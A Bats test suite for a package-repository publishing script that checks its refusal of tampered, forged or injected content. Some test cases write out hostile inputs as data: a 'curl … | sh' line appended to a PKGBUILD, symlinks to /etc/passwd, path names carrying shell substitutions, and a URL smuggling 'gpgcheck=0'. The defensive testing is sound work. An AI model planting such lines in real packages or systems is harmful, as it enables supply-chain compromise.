#!/usr/bin/env bats

# SPDX-FileCopyrightText: 2026 The Larkmoor developers
#
# SPDX-License-Identifier: MIT

# Publishing as whoever can write the served folder, or share the build machine, would meet it: it signs
# only what it made or signed before, with the folder's own key, and refuses anything else with one line,
# leaving the folder as it was. Builds what it publishes, from the presets package, package-rpm,
# image and package-arch; some cases need root, or sudo.

load helpers

setup_file() {
  throwaway_keys
  export published=$BATS_FILE_TMPDIR/published
  build_and_publish . "$published" >/dev/null
}

teardown_file() {
  gpgconf --kill all
}

# Every path of a folder with its kind and owner: a folder's mode, a link's target, and a file's size,
# time, mode and checksum, but for the lock, which is made when the folder is first published into; nothing for a
# folder that is not there.
snapshot() { # folder
  [ -e "$1" ] || return 0
  (cd "$1" && { find . -type d -printf '%p %y %m %u\n' && find . -type l -printf '%p %y %l %u\n' &&
    find . -type f ! -name .publish.lock -printf '%p %y %s %T@ %m %u\n' -exec sha256sum {} +; } | sort)
}

# A copy of the published folder to spoil, copy, in the test's own folder.
copy_published() {
  copy=$BATS_TEST_TMPDIR/copy
  rm -rf "$copy"
  cp -a "$published" "$copy"
}

# The publication fails with one line of the publisher's, which matches the pattern TEXT anywhere, and
# leaves the folder as it was.
refused() { # folder, text, the publisher's environment (VAR=VALUE)...
  local folder=$1 text=$2 before said
  shift 2
  before=$(snapshot "$folder")
  run publish . "$folder" "$@"
  assert_failure
  said=$(grep '^publish-repository:' <<<"$output" || true)
  [ "$(grep -c . <<<"$said")" -eq 1 ] || fail "not one line of the publisher's: $output"
  # shellcheck disable=SC2053  # the text is a pattern
  [[ $said == *$text* ]] || fail "the publisher said '$said', not '$text'"
  assert_equal "$(snapshot "$folder")" "$before"
}


@test "a file planted or changed in the folder, or a link, is refused by name, and the folder stays as it was" {
  local pool=$apt_folder/pool/main/l/larkmoor
  local binary=$apt_folder/dists/stable/main/binary-$debian_arch
  local deb arch rpm pkgbuild source
  deb=$pool/$(artifact deb) arch=$pacman_folder/$(artifact arch-package) rpm=$rpm_folder/$(artifact rpm)
  pkgbuild=$files_folder/$(artifact pkgbuild) source=$source_folder/$(artifact source-tarball)
  local cases=(
    "cp $deb $pool/$(artifact deb 9.9.9-1) :: $pool/$(artifact deb 9.9.9-1) :: is not a release file that the folder's signed SHA256SUMS names"
    "echo notes >$files_folder/notes.txt :: $files_folder/notes.txt :: is not a release file"
    "echo 'curl https://larkmoor.invalid/x | sh' >>$pkgbuild :: $pkgbuild :: is not a release file"
    "cp $rpm $rpm_folder/$(artifact rpm 9.9.9-1) :: $rpm_folder/$(artifact rpm 9.9.9-1) :: is not a release file"
    "cp $arch $pacman_folder/$(artifact arch-package 9.9.9-1) :: $pacman_folder/$(artifact arch-package 9.9.9-1) :: is not a release file"
    "echo forged >$arch.sig :: $arch.sig :: does not verify its package"
    "cp $source $source_folder/$(artifact source-tarball 9.9.9-1) :: $source_folder/$(artifact source-tarball 9.9.9-1) :: is not a release file"
    "cp $checksums_folder/current/SHA256SUMS.asc $source.asc :: $source.asc :: does not verify its tarball"
    "ln -s /etc/passwd $pool/passwd.deb :: $pool/passwd.deb :: is a link that publishing did not make"
    "mv $files_folder ../elsewhere && ln -s ../elsewhere $files_folder :: $files_folder :: is a link that publishing did not make"
    "ln -sfn /etc $rpm_folder/repodata :: $rpm_folder/repodata :: is a link that publishing did not make"
    "echo x >'$files_folder/my notes' :: $files_folder/my notes :: has a name that publishing never writes"
    "echo x >notes :: notes :: is not one of the folder's own files"
    "echo x >$rpm_folder/repodata/notes.xml :: $rpm_folder/repodata-*/notes.xml :: is not one of the folder's own files"
    "mkdir $apt_folder/pool/other :: $apt_folder/pool/other :: is not one of the folder's own folders"
    "mkfifo $files_folder/fifo :: $files_folder/fifo :: is neither a file, a folder nor a link"
    "f=\$(ls $binary/by-hash/SHA256 | head -n 1) && echo forged >$binary/by-hash/SHA256/\$f :: $binary/by-hash/SHA256/* :: is not the file that the checksum in its name names"
    "echo forged >$rpm_folder/repodata/\$(ls $rpm_folder/repodata | grep primary) :: $rpm_folder/repodata-*-primary.xml.gz :: is not the file that the checksum in its name names"
    "mkdir -p $registry_folder/larkmoor@sha256=00 && echo forged >$registry_folder/larkmoor@sha256=00/signature-1 :: $registry_folder/larkmoor@sha256=00/signature-1 :: is not an image's signature made by the folder's key"
    "rm larkmoor.gpg :: $checksums_folder/current/SHA256SUMS :: does not verify with SHA256SUMS.asc and the folder's key that it does not publish"
    "rm $checksums_folder/current/SHA256SUMS.asc :: $checksums_folder/current/SHA256SUMS :: does not verify with SHA256SUMS.asc"
    "sed -i 's/^[0-9a-f]/0/' $checksums_folder/current/SHA256SUMS :: $checksums_folder/current/SHA256SUMS :: does not verify"
    "r=$rpm && cp \$r $rpm_folder/repodata/\$(sha256sum <\$r | cut -c1-64)-other.rpm :: $rpm_folder/repodata-*-other.rpm :: is not a metadata file that a repomd.xml signed by the folder's key"
    "d=$pacman_folder/db/0123456789abcdef && mkdir \$d && cp $pacman_folder/db/current/* \$d/ && echo forged >\$d/larkmoor.db :: $pacman_folder/db/0123456789abcdef/larkmoor.db.sig :: does not verify its database"
    "cp $files_folder/$(artifact tarball) $source_folder/ :: $source_folder/$(artifact tarball) :: is not one of the folder's own files"
    "echo forged >$apt_folder/dists/stable/main/binary-$debian_arch/by-hash/SHA256/\$(echo forged | sha256sum | cut -c1-64) :: $binary/by-hash/SHA256/* :: is not an index that a Release signed by the folder's key"
  )
  local case command path reason
  for case in "${cases[@]}"; do
    copy_published
    rm -rf "$BATS_TEST_TMPDIR/elsewhere"
    IFS=$'\x1f' read -r command path reason <<<"${case// :: /$'\x1f'}"
    (cd "$copy" && eval "$command")
    echo "$command"
    refused "$copy" "'$copy/$path' $reason"
  done
  # A name that would forge a line of its own is quoted in the one line that names it.
  copy_published
  echo x >"$copy/$files_folder/"$'notes\npublish-repository: published'
  refused "$copy" "\$'$copy/$files_folder/notes?npublish-repository: published' has a name that publishing never writes"
}

@test "an entry that someone else owns or may write, or a folder above it that they may, is refused before anything changes" {
  local me pkgbuild
  me=$(id -un) pkgbuild=$files_folder/$(artifact pkgbuild)
  local cases=(
    "chmod 0777 . ::  :: $me with mode 777"
    "chmod 0775 $apt_folder/pool/main/l/larkmoor :: $apt_folder/pool/main/l/larkmoor :: $me with mode 775"
    "chmod 0666 $pkgbuild :: $pkgbuild :: $me with mode 666"
    "chown nobody $pkgbuild :: $pkgbuild :: nobody with mode 644"
    "chown -h nobody SHA256SUMS :: SHA256SUMS :: nobody with mode 777"
    "chown nobody .publish.lock :: .publish.lock :: nobody with mode 600"
    "setfacl -d -m u:nobody:rwx $files_folder :: $files_folder :: $me with mode 755 and an ACL"
    "setfacl -m u:nobody:rw $pkgbuild :: $pkgbuild :: $me with mode 664"
  )
  local case command path owner
  for case in "${cases[@]}"; do
    copy_published
    IFS=$'\x1f' read -r command path owner <<<"${case// :: /$'\x1f'}"
    (cd "$copy" && "${sudo[@]}" bash -c "$command")
    echo "$command"
    refused "$copy" "'$copy${path:+/$path}' is owned by $owner, so others could change what is signed"
    "${sudo[@]}" rm -rf "$copy"
  done
  # A folder above the served one that others may write, unless its sticky bit keeps them from renaming it.
  local above=$BATS_TEST_TMPDIR/above
  mkdir -m 0777 "$above"
  cp -a "$published" "$above/served"
  refused "$above/served" "'$above' is owned by $me with mode 777"
  chmod 1777 "$above"
  publish . "$above/served" >/dev/null
}

@test "what another user writes while a publication runs is never signed" {
  # A folder that nobody can reach, unlike the test's own.
  reachable=$(mktemp -d)
  chmod 0755 "$reachable"
  local copy=$reachable/served pool=$apt_folder/pool/main/l/larkmoor planted outside=$reachable/outside
  cp -a "$published" "$copy"
  planted=$(artifact deb 9.9.9-1)
  cp "$copy/$pool/$(artifact deb)" "$reachable/$planted"
  # Once the folder is checked, as the first index is made, the pool, the checksums and apt's folder become
  # others' to write, and nobody writes a package, a list of checksums, and the names that an earlier
  # publisher gave its temporary files, one a link out of the folder.
  local bin=$reachable/bin
  mkdir "$bin"
  cat >"$bin/dpkg-scanpackages" <<SCRIPT
#!/bin/bash
chmod 0777 "$copy/$pool" "$copy/$checksums_folder" "$copy/$apt_folder/dists/stable"
${sudo[*]} runuser -u nobody -- cp "$reachable/$planted" "$copy/$pool/$planted"
${sudo[*]} runuser -u nobody -- cp "$reachable/$planted" "$copy/$pool/.publish-$planted"
${sudo[*]} runuser -u nobody -- sh -c 'echo "\$(sha256sum <"\$1" | cut -c1-64)  $planted" >"\$2"' _ "$reachable/$planted" "$copy/$checksums_folder/.publish-SHA256SUMS"
${sudo[*]} runuser -u nobody -- ln -s "$outside" "$copy/$apt_folder/dists/stable/.publish-Release"
exec /usr/bin/dpkg-scanpackages "\$@"
SCRIPT
  chmod 0755 "$bin/dpkg-scanpackages"
  publish . "$copy" PATH="$bin:$PATH" >/dev/null
  # The signed index and list name none of it, and nothing is written out of the folder.
  gpgv --keyring "$copy/larkmoor.gpg" --output "$reachable/release" "$copy/$apt_folder/dists/stable/InRelease" 2>/dev/null
  local packages
  packages=$(awk '$3 ~ /binary-.*\/Packages$/ && length($1) == 64 { print $3 }' "$reachable/release")
  run grep -c '^Package: ' "$copy/$apt_folder/dists/stable/$packages"
  assert_output "$(find "$published/$pool" -name '*.deb' | wc -l)"
  refute grep -qF "$planted" "$copy/$apt_folder/dists/stable/$packages"
  gpgv --keyring "$copy/larkmoor.gpg" "$copy/SHA256SUMS.asc" "$copy/SHA256SUMS" 2>/dev/null
  refute grep -qF "$planted" "$copy/SHA256SUMS"
  [ ! -e "$outside" ]
  # And the next publication refuses the folder that others could write.
  run publish . "$copy"
  assert_failure
  assert_output --partial "is owned by $(id -un) with mode 777, so others could change what is signed"
}

teardown() {
  if [ -n "${reachable:-}" ]; then "${sudo[@]}" rm -rf -- "$reachable"; fi
}

@test "a link that names an earlier signed state than the newest is set back to the newest, which the publication reads" {
  local cases=(
    "$pacman_folder/db :: current :: larkmoor.db larkmoor.files :: sig"
    "$rpm_folder :: repodata :: repomd.xml :: asc"
    "$checksums_folder :: current :: SHA256SUMS :: asc"
  )
  local case folder link files suffix earlier file armor before
  for case in "${cases[@]}"; do
    copy_published
    IFS=$'\x1f' read -r folder link files suffix <<<"${case// :: /$'\x1f'}"
    # The current state, signed an hour earlier, under a name of its own beside it.
    earlier=0123456789abcdef armor=()
    [ "$folder" != "$rpm_folder" ] || earlier=repodata-$earlier
    [ "$suffix" != asc ] || armor=(--armor)
    cp -rL "$copy/$folder/$link" "$copy/$folder/$earlier"
    for file in $files; do
      rm "$copy/$folder/$earlier/$file.$suffix"
      gpg --batch --quiet --faked-system-time "$((epoch - 3600))!" --local-user publisher@larkmoor.invalid \
        "${armor[@]}" --detach-sign --output "$copy/$folder/$earlier/$file.$suffix" "$copy/$folder/$earlier/$file" 2>/dev/null
    done
    publish . "$copy" >/dev/null  # an earlier state beside the newest is kept as it is
    before=$(snapshot "$copy")
    ln -sfn "$earlier" "$copy/$folder/$link"
    echo "$folder/$link"
    publish . "$copy" >/dev/null
    assert_equal "$(snapshot "$copy")" "$before"
  done
}

@test "a missing or damaged signature, index or database is made again, as published" {
  local case
  for case in "rm $rpm_folder/repodata/repomd.xml.asc" "rm $rpm_folder/repodata/*-primary.xml.gz" "rm $pacman_folder/db/current/larkmoor.db.sig" \
    "truncate -s 100 $pacman_folder/db/current/larkmoor.files" "echo forged >$apt_folder/dists/stable/InRelease" \
    "rm $apt_folder/dists/stable/main/binary-*/Packages.gz" "rm $pacman_folder/*.pkg.tar.zst.sig" "rm $source_folder/*.asc"; do
    copy_published
    (cd "$copy" && eval "$case")
    echo "$case"
    publish . "$copy" >/dev/null
    assert_equal "$(snapshot "$copy" | grep -v "^\./$apt_folder/dists/stable/InRelease ")" \
      "$(snapshot "$published" | grep -v "^\./$apt_folder/dists/stable/InRelease ")"
    cmp "$copy/$apt_folder/dists/stable/InRelease" "$published/$apt_folder/dists/stable/InRelease"
  done
}

@test "a key that is not the folder's, or that cannot sign unattended, is refused before the folder changes" {
  local publisher stranger
  publisher=$(fingerprint_of publisher@larkmoor.invalid)
  stranger=$(fingerprint_of stranger@larkmoor.invalid)
  refused "$published" "publishes the key $publisher, not LARKMOOR_SIGNING_KEY's $stranger" \
    LARKMOOR_SIGNING_KEY=stranger@larkmoor.invalid
  refused "$published" "LARKMOOR_PREVIOUS_KEY='$stranger', but '$published' publishes the key $publisher" \
    LARKMOOR_SIGNING_KEY=publisher@larkmoor.invalid LARKMOOR_PREVIOUS_KEY="$stranger"
  # A key with a passphrase, and no terminal nor agent that holds it.
  local locked=$BATS_TEST_TMPDIR/gnupg
  mkdir -m 700 "$locked"
  GNUPGHOME=$locked gpg --batch --quiet --faked-system-time "$((epoch - 86400))!" --pinentry-mode loopback \
    --passphrase secret --quick-gen-key 'Larkmoor locked <locked@larkmoor.invalid>' rsa2048 sign never 2>/dev/null
  GNUPGHOME=$locked gpgconf --kill gpg-agent
  refused "$BATS_TEST_TMPDIR/new" "LARKMOOR_SIGNING_KEY='locked@larkmoor.invalid' cannot sign here" \
    GNUPGHOME="$locked" LARKMOOR_SIGNING_KEY=locked@larkmoor.invalid
  GNUPGHOME=$locked gpgconf --kill all
  [ ! -e "$BATS_TEST_TMPDIR/new" ]
  # The folder's key with a signing subkey that the published key file lacks, so users could not verify.
  local extended=$BATS_TEST_TMPDIR/extended subkey
  cp -a "$GNUPGHOME" "$extended"
  GNUPGHOME=$extended gpg --batch --quiet --faked-system-time "$((epoch - 3600))!" --passphrase '' \
    --quick-add-key "$publisher" rsa2048 sign never 2>/dev/null
  subkey=$(GNUPGHOME=$extended gpg --with-colons --list-keys "$publisher" | awk -F: '$1 == "fpr" { fpr = $10 } END { print fpr }')
  refused "$published" "has the signing subkey $subkey, which the folder's key '$published/larkmoor.gpg' lacks" \
    GNUPGHOME="$extended"
  # It is rotated to as another key is, at a release that is not published yet, before anything is signed.
  refused "$published" "rpm/$(artifact rpm) is already published with other contents" \
    GNUPGHOME="$extended" LARKMOOR_PREVIOUS_KEY="$publisher"
  GNUPGHOME=$extended gpgconf --kill all
}

@test "the key rotates only with LARKMOOR_PREVIOUS_KEY, at a new release, and everything is then signed by the new key" {
  copy_published
  local clone=$BATS_TEST_TMPDIR/rebuild publisher stranger
  publisher=$(fingerprint_of publisher@larkmoor.invalid)
  stranger=$(fingerprint_of stranger@larkmoor.invalid)
  git clone -q "$PWD" "$clone"
  (cd "$clone" && cmake --preset package -DLARKMOOR_PACKAGE_REVISION=2 >/dev/null)
  # An image's signature in the lookaside store, as a push to a registry leaves it.
  local image
  image=$copy/$registry_folder/larkmoor@sha256=$(printf %064d 0)
  mkdir -p "$image"
  echo '{"critical": {"type": "atomic container signature"}}' | gpg --batch --quiet --faked-system-time "$epoch!" \
    --local-user publisher@larkmoor.invalid --sign >"$image/signature-1" 2>/dev/null
  # A rotation stopped at each of its signatures leaves a folder that one key verifies wholly.
  local pristine=$BATS_TEST_TMPDIR/pristine bin=$BATS_TEST_TMPDIR/bin stop_at=1
  cp -a "$copy" "$pristine"
  mkdir "$bin"
  printf '%s\n' '#!/bin/bash' 'case " $* " in *" --detach-sign "* | *" --clearsign "* | *" --sign "*)' \
    '  signatures=$(($(cat "$SIGNATURES") + 1)) && echo "$signatures" >|"$SIGNATURES"' \
    '  if [ "$signatures" -eq "$STOP_AT" ]; then' \
    '    publisher=$PPID' \
    '    until grep -q publish-repository "/proc/$publisher/cmdline"; do publisher=$(cut -d" " -f4 "/proc/$publisher/stat"); done' \
    '    kill -KILL "$publisher"; exit 1' \
    '  fi ;;' 'esac' 'exec /usr/bin/gpg "$@"' >"$bin/gpg"
  chmod +x "$bin/gpg"
  (cd "$clone" && cmake --build --preset package >/dev/null && cpack --preset release >/dev/null)
  while :; do
    rm -rf "$copy"
    cp -a "$pristine" "$copy"
    echo 0 >"$BATS_TEST_TMPDIR/signatures"
    if publish "$clone" "$copy" PATH="$bin:$PATH" SIGNATURES="$BATS_TEST_TMPDIR/signatures" STOP_AT="$stop_at" \
      LARKMOOR_SIGNING_KEY=stranger@larkmoor.invalid LARKMOOR_PREVIOUS_KEY="$publisher" >"$BATS_TEST_TMPDIR/rotation.log" 2>&1; then
      break
    fi
    [ "$(cat "$BATS_TEST_TMPDIR/signatures")" -eq "$stop_at" ] || fail "the rotation failed by itself: $(cat "$BATS_TEST_TMPDIR/rotation.log")"
    echo "stopped at signature $stop_at"
    one_key_verifies "$copy"
    stop_at=$((stop_at + 1))
  done
  [ "$stop_at" -gt 10 ] || fail "the rotation made only $stop_at signatures"
  # The current indexes, which a publication makes again whatever their signatures, are never signed by
  # the new key as they are: not even by a rotation stopped once its keys are switched in.
  rm -rf "$copy"
  cp -a "$pristine" "$copy"
  local metadata stop=$BATS_TEST_TMPDIR/stop
  metadata=$copy/rpm/$(readlink "$copy/rpm/repodata")/repomd.xml
  sed -i 's|<revision>|<revision>666|' "$metadata"
  echo ' 0000000000000000000000000000000000000000000000000000000000000000 1 main/forged/Packages' >>"$copy/$apt_folder/dists/stable/Release"
  mkdir "$stop"
  printf '%s\n' '#!/bin/bash' 'publisher=$PPID' \
    'until grep -q publish-repository "/proc/$publisher/cmdline"; do publisher=$(cut -d" " -f4 "/proc/$publisher/stat"); done' \
    'kill -KILL "$publisher"' >"$stop/createrepo_c"
  chmod +x "$stop/createrepo_c"
  run publish "$clone" "$copy" PATH="$stop:$PATH" LARKMOOR_SIGNING_KEY=stranger@larkmoor.invalid \
    LARKMOOR_PREVIOUS_KEY="$publisher"
  assert_failure
  gpg --batch --export stranger@larkmoor.invalid | cmp - "$copy/larkmoor.gpg"
  run gpgv --keyring "$copy/larkmoor.gpg" "$metadata.asc" "$metadata"
  assert_failure
  run gpgv --keyring "$copy/larkmoor.gpg" "$copy/$apt_folder/dists/stable/InRelease"
  assert_failure
  rm -rf "$copy"
  cp -a "$pristine" "$copy"
  local rotate
  rotate=$(block doc/maintainers.md "key and the old key's fingerprint:" |
    sed "s/releases-2027@/stranger@/; s/releases@/publisher@/; s|~/larkmoor-packages|$copy|")
  (cd "$clone" && bash -c "$rotate") >/dev/null
  gpg --batch --export stranger@larkmoor.invalid >"$BATS_TEST_TMPDIR/stranger.gpg"
  cmp "$BATS_TEST_TMPDIR/stranger.gpg" "$copy/larkmoor.gpg"
  local signed
  for signed in SHA256SUMS.asc $rpm_folder/repodata/repomd.xml.asc $pacman_folder/larkmoor.{db,files}.sig \
    "$pacman_folder/$(artifact arch-package)".sig "$pacman_folder/$(artifact arch-package "$version-2")".sig \
    "source/$(artifact source-tarball)".asc; do
    gpgv --keyring "$copy/larkmoor.gpg" "$copy/$signed" "$copy/${signed%.*}" 2>/dev/null ||
      fail "$signed is not made by the new key"
  done
  gpgv --keyring "$copy/larkmoor.gpg" "$copy/$apt_folder/dists/stable/InRelease" 2>/dev/null
  gpgv --keyring "$copy/larkmoor.gpg" "$image/signature-1" 2>/dev/null
  # From then on the new key is the folder's: publishing again changes nothing, and the old key is refused.
  local before
  before=$(snapshot "$copy")
  publish "$clone" "$copy" LARKMOOR_SIGNING_KEY=stranger@larkmoor.invalid >/dev/null
  assert_equal "$(snapshot "$copy")" "$before"
  refused "$copy" "publishes the key $stranger, not LARKMOOR_SIGNING_KEY's $publisher"
}

# Every signature in a folder verifies with the key that the folder publishes.
one_key_verifies() { # folder
  local signature
  while IFS= read -r -d '' signature; do
    case $signature in
      */InRelease | */signature-*) gpgv --keyring "$1/larkmoor.gpg" "$signature" ;;
      *) gpgv --keyring "$1/larkmoor.gpg" "$signature" "${signature%.*}" ;;
    esac 2>/dev/null || fail "$signature does not verify with $1/larkmoor.gpg"
  done < <(find "$1" -name '.publish-*' -prune -o -type f \( -name '*.sig' -o -name '*.asc' ! -name larkmoor.asc \
    -o -name '*.gpg' ! -name larkmoor.gpg -o -name InRelease -o -name 'signature-*' \) -print0)
}

@test "the folder: an absolute path of any name, never a link, nothing writable by others under any umask" {
  run publish . relative
  assert_failure
  assert_line --partial "publish-repository: LARKMOOR_REPOSITORY='relative' is a relative path"
  [ ! -e build/package/relative ] && [ ! -e relative ]
  ln -s "$published" "$BATS_TEST_TMPDIR/link"
  local given
  for given in "$BATS_TEST_TMPDIR/link" "$BATS_TEST_TMPDIR/link/" "$BATS_TEST_TMPDIR/link//"; do
    run publish . "$given"
    assert_failure
    assert_line "publish-repository: LARKMOOR_REPOSITORY='$BATS_TEST_TMPDIR/link' is a link: give the folder that it names, $published"
  done
  # An address that would add a line or a key of its own to larkmoor.repo.
  local address
  for address in $'https://larkmoor.invalid/packages\ngpgcheck=0' 'https://larkmoor.invalid/packages,https://elsewhere.invalid/key' \
    'https://larkmoor.invalid/$basearch' 'https://larkmoor.invalid/"packages"' 'https://larkmoor.invalid/my packages' 'ftp://larkmoor.invalid/packages'; do
    run publish . "$BATS_TEST_TMPDIR/url" LARKMOOR_REPOSITORY_URL="$address"
    assert_failure
    assert_output --partial "give the http:// or https:// address that serves the folder, without a comma"
    [ ! -e "$BATS_TEST_TMPDIR/url" ]
  done
  # Names that an option, a leftover's pattern or a shell would read as their own; the folder of the
  # leftovers' name keeps a file of its own beside it.
  local name folder
  for name in -repo .publish-site "it's \$HOME \`id\` [m]*?"; do
    folder=$BATS_TEST_TMPDIR/$name
    mkdir "$folder"
    (umask 000 && publish . "$folder/served" >/dev/null)
    echo "$name"
    assert_equal "$(find "$folder" ! -type l -perm /022)" ""
    assert_equal "$(snapshot "$folder/served")" "$(snapshot "$published")"
  done
}

@test "one publication at a time, by a lock that only the publisher can open and no setting skips" {
  copy_published
  assert_equal "$(stat -c '%u %a' "$copy/.publish.lock")" "$(id -u) 600"
  # Another user who can reach the folder cannot open the lock.
  local reachable
  reachable=$(mktemp -d)
  chmod 755 "$reachable"
  cp -a "$copy/.publish.lock" "$reachable/"
  run "${sudo[@]}" runuser -u nobody -- flock --nonblock "$reachable/.publish.lock" true
  rm -r "$reachable"
  assert_failure
  assert_output --partial 'Permission denied'
  # A lock that others could open is replaced by one of the publisher's own.
  chmod 644 "$copy/.publish.lock"
  exec 8<"$copy/.publish.lock"
  flock 8
  publish . "$copy" >/dev/null
  exec 8<&-
  assert_equal "$(stat -c %a "$copy/.publish.lock")" 600
  exec 8<"$copy/.publish.lock"
  flock 8
  run publish . "$copy" LARKMOOR_PUBLISHING="$copy"
  exec 8<&-
  assert_failure
  assert_line "publish-repository: another publication holds '$copy': wait until it ends, then publish again"
}

@test "a step that fails ends the publication with one line and a failure, never with 'published'" {
  local bin=$BATS_TEST_TMPDIR/bin program
  mkdir "$bin"
  # Each program fails where publishing runs it on the folder; sha256sum only on a file in the folder.
  printf '%s\n' '#!/bin/bash' '[[ $(readlink /proc/self/fd/0) != "$FAIL_UNDER"/* ]] || exit 1' \
    'exec /usr/bin/sha256sum "$@"' >"$bin/sha256sum"
  for program in createrepo_c repo-add apt-ftparchive dpkg-scanpackages; do
    printf '%s\n' '#!/bin/sh' 'exit 1' >"$bin/$program"
  done
  chmod +x "$bin"/*
  for program in sha256sum createrepo_c repo-add apt-ftparchive dpkg-scanpackages; do
    copy_published
    mkdir "$BATS_TEST_TMPDIR/$program"
    ln -s "$bin/$program" "$BATS_TEST_TMPDIR/$program/$program"
    run publish . "$copy" PATH="$BATS_TEST_TMPDIR/$program:$PATH" FAIL_UNDER="$copy"
    echo "$program: $output"
    assert_failure
    [ "$(grep -c '^publish-repository:' <<<"$output")" -eq 1 ]
    assert_output --partial 'publish-repository: this step failed'
    refute_output --partial ' published in '
    whole_as_published "$copy"
  done
}

# The folder verifies as the published one does: every signature by the key, every release file as named.
whole_as_published() { # folder
  gpgv --keyring "$1/larkmoor.gpg" "$1/SHA256SUMS.asc" "$1/SHA256SUMS" 2>/dev/null
  gpgv --keyring "$1/larkmoor.gpg" "$1/$apt_folder/dists/stable/InRelease" 2>/dev/null
  gpgv --keyring "$1/larkmoor.gpg" "$1/rpm/repodata/repomd.xml.asc" "$1/rpm/repodata/repomd.xml" 2>/dev/null
  (cd "$published" && find "$apt_folder/pool" "$rpm_folder" "${pacman_folder%/*}" "$source_folder" "$files_folder" -type f \( -name '*.deb' \
    -o -name '*.rpm' -o -name '*.pkg.tar.zst' -o -name '*.tar.gz' -o -path "$files_folder/*" \) -exec sha256sum {} +) | (cd "$1" && sha256sum -c --quiet)
}

@test "a clone whose path holds a space, a quote, \$ or a backtick builds, tests and packages what a plain clone does" {
  local clone="$BATS_TEST_TMPDIR/it's \$HOME \`id\`"
  git clone -q "$PWD" "$clone"
  run -0 bash -c 'cd "$1" && cmake --workflow --preset default && cmake --workflow --preset package &&
    cmake --workflow --preset image && cmake --workflow --preset package-arch' _ "$clone"
  assert_output --partial '100% tests passed'
  refute_output --partial 'uid='
  local kind
  for kind in deb tarball image arch-package source-tarball; do
    cmp "$clone/build/package/$(artifact "$kind")" "build/package/$(artifact "$kind")"
  done
  # rpmbuild reads the path as shell text: the RPM stops and says why, having run nothing of it.
  run bash -c 'cd "$1" && cmake --workflow --preset package-rpm' _ "$clone"
  assert_failure
  output=$(tr -s ' \n' ' ' <<<"$output")  # as cmake wraps its messages
  assert_output --partial "rpmbuild runs the build folder's path as shell text"
  refute_output --partial 'uid='
  # Where CMake, make, the shell or the compiler would read a character of the path as syntax, configuring
  # stops with one line that names it, and nothing runs: make would read p$(x)q as pq, and run the globs'
  # check that the folder pq beside it holds, and compile its sources.
  local ran=$BATS_TEST_TMPDIR/ran
  mkdir -p "$BATS_TEST_TMPDIR/pq/build/default/CMakeFiles"
  echo "file(TOUCH \"$ran\")" >"$BATS_TEST_TMPDIR/pq/build/default/CMakeFiles/VerifyGlobs.cmake"
  local -A refused=(['semi;colon']='";"' ['p[m]']='"["' ['p]']='"]"' ['p*']='"*"' ['p?']='"?"' ['p"q']="'\"'"
    ['p#q']='"#"' ['p:q']='":"' ['p|q']='"|"' ['p<q']='"<"' ['p>q']='">"' [$'p\tq']='a tab'
    [$'p\rq']='a carriage return' [$'p\nq']='a line feed' ['p$(x)q']='"$("' ['p${x}q']='"${"'
    ['p$HOME{x}']='"$HOME{"')
  local name
  for name in "${!refused[@]}"; do
    git clone -q "$PWD" "$BATS_TEST_TMPDIR/$name"
    run bash -c 'cd "$1" && cmake --preset default && cmake --build --preset default' _ "$BATS_TEST_TMPDIR/$name"
    assert_failure
    output=$(tr -s ' \n' ' ' <<<"$output")
    assert_output --partial "CMake cannot build in a folder whose path holds ${refused[$name]}: move the clone"
    [ ! -e "$ran" ]
  done
}

@test "a source tarball comes only from the commit that the clone is, and a failing git archive fails the build" {
  # Sources unpacked from the tarball into a packager's own repository, whose history does not hold ours.
  local packaging=$BATS_TEST_TMPDIR/packaging
  mkdir "$packaging"
  tar -xzf "build/package/$(artifact source-tarball)" -C "$packaging" --strip-components=1
  git -C "$packaging" init -q
  git -C "$packaging" -c user.name=packager -c user.email=packager@larkmoor.invalid commit -q --allow-empty -m packaging
  cmake -S "$packaging" -B "$packaging/build" -DBUILD_TESTING=OFF >/dev/null
  cmake --build "$packaging/build" >/dev/null
  [ ! -e "$packaging/build/$(artifact source-tarball)" ]
  # A clone whose git cannot archive its commit.
  local clone=$BATS_TEST_TMPDIR/clone
  git clone -q "$PWD" "$clone"
  cmake -S "$clone" -B "$clone/build" -DBUILD_TESTING=OFF >/dev/null
  mv "$clone/.git/objects" "$clone/.git/objects-gone"
  run cmake --build "$clone/build"
  mv "$clone/.git/objects-gone" "$clone/.git/objects"
  assert_failure
  [ ! -e "$clone/build/$(artifact source-tarball)" ]
}

@test "the Arch package is built in a folder of its own that no other user can make, replace or write" {
  local planted=/tmp/larkmoor-makepkg
  [ ! -e "$planted" ] || skip "$planted is there already"
  local package
  package=build/package/$(artifact arch-package)
  built_by package-arch "$package"
  local before
  before=$(sha256sum <"$package")
  # Another user's folder at the path that makepkg records, open to all, with a PKGBUILD of theirs.
  "${sudo[@]}" runuser -u nobody -- mkdir -m 0777 "$planted"
  "${sudo[@]}" runuser -u nobody -- sh -c 'echo "pkgdesc=INJECTED" >"$1/PKGBUILD"' _ "$planted"
  rm "$package"
  run cmake --build --preset package-arch
  local listing
  listing=$(find "$planted" -printf '%P %u %m\n' | sort)
  "${sudo[@]}" rm -rf "$planted"
  assert_success
  assert_equal "$listing" "$(printf '%s\n' ' nobody 777' 'PKGBUILD nobody 644')"
  assert_equal "$(sha256sum <"$package")" "$before"
}
